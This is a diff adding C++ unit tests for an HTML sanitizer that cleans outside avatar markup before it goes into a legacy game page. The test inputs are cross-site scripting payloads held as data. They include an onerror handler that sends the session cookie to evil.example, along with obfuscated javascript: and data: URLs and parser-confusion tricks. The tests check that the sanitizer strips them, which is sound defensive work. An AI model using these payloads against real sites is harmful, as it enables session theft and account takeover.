@@ -1,5 +1,6 @@
 #include "browser/LegacyMarkup.h"
 
+#include "OutsideMarkupCheck.h"
 #include "common/Cp1251.h"
 
 #include <gtest/gtest.h>
@@ -204,6 +205,137 @@ TEST(LegacyMarkup, AnyBytes) {
           "<!", "<?x", "&#", "&#x110000;", "&#0;", "<title>a", "<table><caption>",
           "<select><option>", "<math><mi>", "<svg><![CDATA[x"}) {
         EXPECT_EQ(ToLegacyMarkup(cut).rfind("<HTML", 0), 0u) << cut;
+    }
+}
+
+// ---------------------------------------------------------------------------------------------
+// Outside markup (an avatar fragment of the home site) before it goes into a game page.
+
+TEST(SanitizeOutsideMarkup, HostileFragments) {
+    const std::vector<Case> cases = {
+        {"a handler that sent the session cookie away",
+         "<IMG src=x onerror=\"new Image().src='http://evil.example/leak?c='+document.cookie\">",
+         "<IMG src=\"x\">"},
+        {"a plain avatar is kept as it is",
+         "<IMG src=\"http://home.example/varsel/foto/av001.gif\" width=120 height=220 border=0 "
+         "alt=\"avatar av001\">",
+         "<IMG src=\"http://home.example/varsel/foto/av001.gif\" width=120 height=220 border=0 "
+         "alt=\"avatar av001\">"},
+        {"scripts, inline and loaded, with their text",
+         "<B>a</B><SCRIPT>document.cookie</SCRIPT><script src=http://e.example/x.js></script>c",
+         "<B>a</B>c"},
+        {"style attribute and element",
+         "<P style=\"background:url(javascript:x)\">p</P><STYLE>*{color:red}</STYLE>", "<P>p</P>"},
+        {"frames, plug-ins, forms, meta, link, base",
+         "x<IFRAME src=\"http://e.example/\"></IFRAME><OBJECT data=x><PARAM name=a>o</OBJECT>"
+         "<EMBED src=x><FORM action=http://e.example/><SELECT><OPTION>s</OPTION></SELECT></FORM>"
+         "<META http-equiv=refresh content=\"0;url=http://e.example/\"><LINK rel=stylesheet "
+         "href=x><BASE href=\"http://e.example/\">end",
+         "xend"},
+        {"SVG and MathML go whole, an image that leaves them stays",
+         "<svg><script>alert(1)</script><a href=\"javascript:x\">s</a><img src=y></svg>"
+         "<math><mtext><img src=x onerror=alert(1)></mtext></math>ok",
+         "<IMG src=\"y\">ok"},
+        {"comments go, also the empty one before a real image",
+         "a<!-- <img src=x onerror=alert(1)> -->b<!--><img src=y>-->", "ab<IMG src=\"y\">--&gt;"},
+        {"unknown elements leave their content",
+         "<BLINK><U>u</U> t</BLINK><X-Y title=q>z</X-Y><UL><LI>li</LI></UL>", "<U>u</U> tzli"},
+        {"a table keeps its shape: head and header cells as body and cells",
+         "<TABLE cellpadding=2 style=x><THEAD><TR><TH colspan=2>h</TH></TR></THEAD><CAPTION>c"
+         "</CAPTION><TR><TD onclick=x bgcolor=\"#FFF\" valign=top>d</TD></TR></TABLE>",
+         "<TABLE cellPadding=2><TBODY><TR><TD colSpan=2>h</TD></TR></TBODY><TBODY><TR><TD "
+         "bgColor=#FFF vAlign=top>d</TD></TR></TBODY></TABLE>"},
+        {"escaped markup stays text", "&lt;script&gt;x&lt;/script&gt;",
+         "&lt;script&gt;x&lt;/script&gt;"},
+        {"a whole document gives its body's content",
+         "<html><head><title>t</title><script>x</script></head><body bgcolor=red onload=x>"
+         "<center>c</center></body></html>",
+         "<CENTER>c</CENTER>"},
+        {"a frameset has no content", "<frameset><frame src=\"javascript:x\"></frameset>", ""},
+        {"values keep their references, handlers and unknown attributes go",
+         "<A href=\"http://a.example/?a=1&amp;b=2\" title='x \"y\"' onmouseover=x target=_top>l"
+         "</A><FONT color=red size=2 face=Arial>f</FONT>",
+         "<A href=\"http://a.example/?a=1&amp;b=2\" title=\"x &quot;y&quot;\">l</A><FONT "
+         "color=red size=2>f</FONT>"},
+        {"a title that holds markup stays an attribute",
+         "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
+         "<P title=\"</noscript><img src=x onerror=alert(1)>\"></P>"},
+        {"templates and raw text elements go whole",
+         "<TEMPLATE><img src=x onerror=y></TEMPLATE><textarea><img src=x onerror=y></textarea>"
+         "<xmp><b>x</b></xmp><title>t</title>.",
+         "."},
+        {"Windows-1251 text both ways", "<B>Аватар</B> «Лучник»"_w, "<B>Аватар</B> «Лучник»"_w},
+        {"nothing", "", ""},
+    };
+    for (const auto& c : cases) {
+        const std::string out = SanitizeOutsideMarkup(c.html);
+        EXPECT_EQ(out, c.legacy) << c.what;
+        EXPECT_EQ(markupcheck::UnsafePart(out), "") << c.what;
+        // What the page's parser reads back is what was written.
+        EXPECT_EQ(SanitizeOutsideMarkup(out), out) << c.what;
+    }
+}
+
+TEST(SanitizeOutsideMarkup, AddressSchemes) {
+    const std::vector<std::pair<std::string, bool>> addresses = {
+        {"http://home.example/a.gif", true},
+        {"HTTPS://home.example/a.gif", true},
+        {"/varsel/foto/a.gif", true},
+        {"a.gif", true},
+        {"//cdn.example/a.gif", true},
+        {"?x=javascript:1", true},
+        {"java script:x", true},  // a blank inside: a relative path
+        {"javascript:alert(1)", false},
+        {"JaVaScRiPt:alert(1)", false},
+        {"  javascript:x", false},
+        {"java&#x09;script:x", false},
+        {"java&#10;script:x", false},
+        {"java\r\nscript:x", false},
+        {"&#106;avascript:x", false},
+        {"javascript&colon;x", false},
+        {"&#1;javascript:x", false},
+        {"\x01javascript:x", true},  // the parser makes the byte "?": a relative path
+        {"javascript:x\x01 ", false},
+        {"vbscript:msgbox(1)", false},
+        {"data:text/html,<script>alert(1)</script>", false},
+        {"data:image/gif;base64,R0lGOD", false},
+        {"file:///etc/passwd", false},
+        {"mailto:a@b.example", false},
+    };
+    for (const auto& [address, kept] : addresses) {
+        for (const std::string& quoted : {"\"" + address + "\"", "'" + address + "'"}) {
+            const std::string out =
+                SanitizeOutsideMarkup("<A href=" + quoted + "><IMG src=" + quoted + "></A>");
+            EXPECT_EQ(out.find("href=") != std::string::npos, kept) << address << " " << out;
+            EXPECT_EQ(out.find("src=") != std::string::npos, kept) << address << " " << out;
+            EXPECT_EQ(out.rfind("<A", 0), 0u) << address;
+            EXPECT_EQ(markupcheck::UnsafePart(out), "") << address << " " << out;
+        }
+    }
+}
+
+// Outside bytes: random buffers, cut markup and deep nesting come out safe and in linear time.
+TEST(SanitizeOutsideMarkup, AnyBytes) {
+    std::mt19937 rng(20261225);
+    const std::string alphabet = "<>/!-=\"' abimgsrconeurlfjavscipt:&#;x\n\t\0\xC0\xFF"s;
+    for (int round = 0; round < 300; ++round) {
+        std::string buf(rng() % 3000, '\0');
+        for (auto& c : buf)
+            c = round % 2 == 0 ? alphabet[rng() % alphabet.size()] : char(rng() % 256);
+        const std::string out = SanitizeOutsideMarkup(buf);
+        ASSERT_EQ(markupcheck::UnsafePart(out), "") << round;
+    }
+    for (const std::string unit : {"<div>", "<table><tr><td>", "<x>", "<svg>", "<b><i><u>"}) {
+        std::string html;
+        for (int i = 0; i < 100000; ++i)
+            html += unit;
+        html += "<img src=x onerror=y>end";
+        const auto start = std::chrono::steady_clock::now();
+        const std::string out = SanitizeOutsideMarkup(html);
+        EXPECT_LT(std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count(),
+                  20.0)
+            << unit;
+        EXPECT_EQ(out.find("onerror"), std::string::npos) << unit;
     }
 }
 
